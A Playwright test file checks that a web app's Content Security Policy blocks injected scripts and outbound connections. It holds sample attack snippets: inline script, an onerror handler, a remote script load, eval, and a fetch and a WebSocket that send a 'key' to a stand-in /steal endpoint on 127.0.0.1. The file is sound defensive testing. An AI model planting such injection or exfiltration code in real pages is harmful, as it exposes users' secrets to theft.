import type { Page } from '@playwright/test';
import { skipWalkthrough } from './app.js';
import { expect, test } from './fixtures.js';

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  interface Window {
    __cspViolations: Violation[];
    __injected?: string;
  }
}

/** Records every violation from the first byte of the page on; the policy's own console lines too. */
async function watchPolicy(page: Page) {
  await page.addInitScript(() => {
    window.__cspViolations = [];
    window.addEventListener(
      'securitypolicyviolation',
      (event) => window.__cspViolations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
      true,
    );
  });
  const consoleLines: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) consoleLines.push(`${message.type()}: ${message.text()}`);
  });
  return { console: consoleLines, violations: () => page.evaluate(() => window.__cspViolations) };
}

function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...values]) => [name!, values]),
  );
}

// Each is something an injected script could try to run more script or ship the key out.
const attacks: Array<{ name: string; directive: RegExp; run: () => void }> = [
  {
    name: 'an inline <script> element',
    directive: /^script-src/,
    run: () => {
      const script = document.createElement('script');
      script.textContent = "window.__injected = 'inline script'";
      document.head.append(script);
    },
  },
  {
    name: 'an inline event handler',
    directive: /^script-src/,
    run: () => {
      const img = document.createElement('img');
      img.setAttribute('onerror', "window.__injected = 'event handler'");
      img.src = 'data:,not-an-image';
      document.body.append(img);
    },
  },
  {
    name: 'a script from another origin',
    directive: /^script-src/,
    run: () => {
      const script = document.createElement('script');
      script.src = 'http://127.0.0.1:1/steal.js';
      document.head.append(script);
    },
  },
  {
    name: 'eval',
    directive: /^script-src/,
    run: () => {
      // Later, outside the evaluation DevTools lets past the policy.
      setTimeout(() => {
        try {
          window.eval("window.__injected = 'eval'");
        } catch {
          // A refused eval throws; the violation is what the test reads.
        }
      });
    },
  },
  {
    name: 'a fetch to another port of the same host',
    directive: /^connect-src/,
    run: () => {
      fetch('http://127.0.0.1:1/steal', { method: 'POST', body: 'key' }).then(
        () => (window.__injected = 'fetch'),
        () => undefined,
      );
    },
  },
  {
    name: 'a WebSocket to another origin',
    directive: /^connect-src/,
    run: () => {
      try {
        new WebSocket('ws://127.0.0.1:1/steal').onopen = () => (window.__injected = 'websocket');
      } catch {
        // Some engines refuse in the constructor.
      }
    },
  },
];

test.describe('content security policy', () => {
  // Everything start-up loads runs under the policy: the splash as the product has it.
  test.use({ pastSplash: false });
  test('the built app runs under its policy, which refuses injected script and foreign connections', async ({ page }) => {
    const watch = await watchPolicy(page);

    // The splash opens the sql.js database (WASM) before the walkthrough shows.
    await skipWalkthrough(page);

    const meta = page.locator('meta[http-equiv="Content-Security-Policy"]');
    await expect(meta).toHaveCount(1);
    const policy = directives((await meta.getAttribute('content')) ?? '');
    expect(policy.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
    expect(policy.get('object-src')).toEqual(["'none'"]);
    // A policy in a meta tag governs only what the parser meets after it.
    const before = await page.evaluate(() => {
      const metaTag = document.querySelector('meta[http-equiv="Content-Security-Policy"]')!;
      return [...document.querySelectorAll('script, style, link')].map((el) => !!(metaTag.compareDocumentPosition(el) & Node.DOCUMENT_POSITION_FOLLOWING));
    });
    expect(before.length).toBeGreaterThan(0);
    expect(before.every(Boolean)).toBe(true);

    // Every bundled font face, not only the ones this screen happens to use.
    const fonts = await page.evaluate(async () => {
      const faces = [...document.fonts];
      await Promise.all(faces.map((face) => face.load().catch(() => null)));
      return faces.map((face) => `${face.family} ${face.weight} ${face.unicodeRange.slice(0, 20)}: ${face.status}`);
    });
    expect(fonts.length).toBeGreaterThan(0);
    expect(fonts.filter((line) => !line.endsWith(': loaded'))).toEqual([]);

    // The quote stream's "self:/path": ws on the page's own host. The sandbox may refuse the upgrade.
    await page.evaluate(
      () =>
        new Promise<void>((resolve) => {
          const socket = new WebSocket(`${location.origin.replace(/^http/, 'ws')}/quotes`);
          socket.onopen = () => socket.close();
          socket.onclose = () => resolve();
          // A socket the policy refuses may never close; the violation tells.
          setTimeout(resolve, 3000);
        }),
    );

    await page.waitForTimeout(300);
    expect(await watch.violations()).toEqual([]);
    expect(watch.console).toEqual([]);

    for (const attack of attacks) {
      await test.step(attack.name, async () => {
        const seen = (await watch.violations()).length;
        await page.evaluate(attack.run);
        await expect.poll(async () => (await watch.violations()).slice(seen).map((v) => v.directive)).toContainEqual(expect.stringMatching(attack.directive));
        expect(await page.evaluate(() => window.__injected)).toBeUndefined();
      });
    }
    // Chromium also names the policy in the console for each refusal.
    expect(watch.console.length).toBeGreaterThanOrEqual(attacks.length);
  });
});
